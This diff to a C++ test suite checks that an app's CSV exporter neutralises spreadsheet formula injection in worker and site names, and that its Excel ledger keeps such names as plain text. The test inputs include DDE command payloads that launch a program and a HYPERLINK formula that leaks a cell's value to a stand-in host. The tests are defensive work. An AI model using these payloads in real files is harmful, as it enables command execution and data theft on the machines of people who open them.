@@ -292,6 +292,62 @@ TEST_F(ExporterTest, LedgerReadsBackWithPythonsCsvModule) {
     EXPECT_TRUE(bytes.contains(",\"\",\"2024/05/05 07:09\","));  // the empty cost is quoted too
 }
 
+// Names from workers' phones that a spreadsheet program would run as
+// formulas are written as text (a leading apostrophe); numbers, a negative
+// amount too, stay numbers. Every CSV of the program goes through this line.
+TEST(CsvCells, FormulasAreWrittenAsText) {
+    const struct {
+        const char* field;
+        const char* written;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x\"&A1,\"詳細\")", "\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"詳細\"\")\""},
+        {"@SUM(1+1)", "\"'@SUM(1+1)\""},
+        {"+cmd|' /C calc'!A0", "\"'+cmd|' /C calc'!A0\""},
+        {"-1+cmd|' /C calc'!A0", "\"'-1+cmd|' /C calc'!A0\""},
+        {"\tTAB", "\"'\tTAB\""},
+        {"\rCR", "\"'\rCR\""},
+        {"-18000", "\"-18000\""},
+        {"+81", "\"+81\""},
+        {"1.50", "\"1.50\""},
+        {"山田 = 班長", "\"山田 = 班長\""},
+        {"", "\"\""},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.field);
+        EXPECT_EQ(Exporter::csvLine({QString::fromUtf8(c.field)}), QString::fromUtf8(c.written));
+    }
+}
+
+// The ledger of a report whose worker, site and content look like formulas,
+// read back as a spreadsheet program reads a CSV: every such cell is text;
+// the Excel ledger keeps them as plain strings.
+TEST_F(ExporterTest, FormulaNamesInTheLedgerStayText) {
+    const QString worker = QStringLiteral("=HYPERLINK(\"http://x\"&A1,\"詳細\")");
+    const QString site = QStringLiteral("@SUM(1+1)");
+    store.data.reports.push_back(ReportOf("r1")
+                                     .by(worker)
+                                     .on(DateTime::local(2024, 5, 3))
+                                     .received(DateTime::local(2024, 5, 3, 18, 5))
+                                     .with(WorkOf().site(site).time(480, 1020, 60).content("-1+cmd|' /C calc'!A0")));
+    const QString csvPath = tmp.filePath(QStringLiteral("ledger.csv"));
+    Exporter::writeCsv(csvPath, store, allReports(store.data));
+    const QStringList line = row(readWithPython(csvPath), 1);
+    ASSERT_GE(line.size(), 4);
+    EXPECT_EQ(line[1], QStringLiteral("'") + worker);
+    EXPECT_EQ(line[2], QStringLiteral("'") + site);
+    EXPECT_EQ(line[3], QStringLiteral("'-1+cmd|' /C calc'!A0"));
+    EXPECT_EQ(line[4], QStringLiteral("1.00"));
+
+    const QString xlsxPath = tmp.filePath(QStringLiteral("ledger.xlsx"));
+    writeLedgerXlsx(xlsxPath, store, allReports(store.data));
+    std::vector<QStringList> formats;
+    const std::vector<QStringList> xlsx = xlsxAsCsv(xlsxPath, &formats);
+    ASSERT_EQ(xlsx.size(), 2u);
+    EXPECT_EQ(xlsx[1][1], worker);
+    EXPECT_EQ(formats[1][1], QStringLiteral("text General"));
+    EXPECT_EQ(xlsx[1][2], site);
+}
+
 // The Excel ledger holds the CSV's values, typed: one line with an unrated
 // support companion, one rated, one of a report without a rate.
 TEST_F(ExporterTest, ExcelLedgerHoldsTheCsvsValuesAsNumbersAndDates) {
@@ -646,6 +702,9 @@ TEST_F(ExporterTest, OutputsNeverReplaceTheManagedData) {
         root + "/data.json.broken",
         root + "/data.json.pre-restore",
         root + "/" + Store::lockFileName(),
+        root + "/database.json",
+        root + "/database.json.tmp",
+        root + "/last-backup.txt",
         root + "/photos/r1/p1.jpg",
         root + "/photos/new.pdf",
         root + "/photos.pre-restore/x.csv",
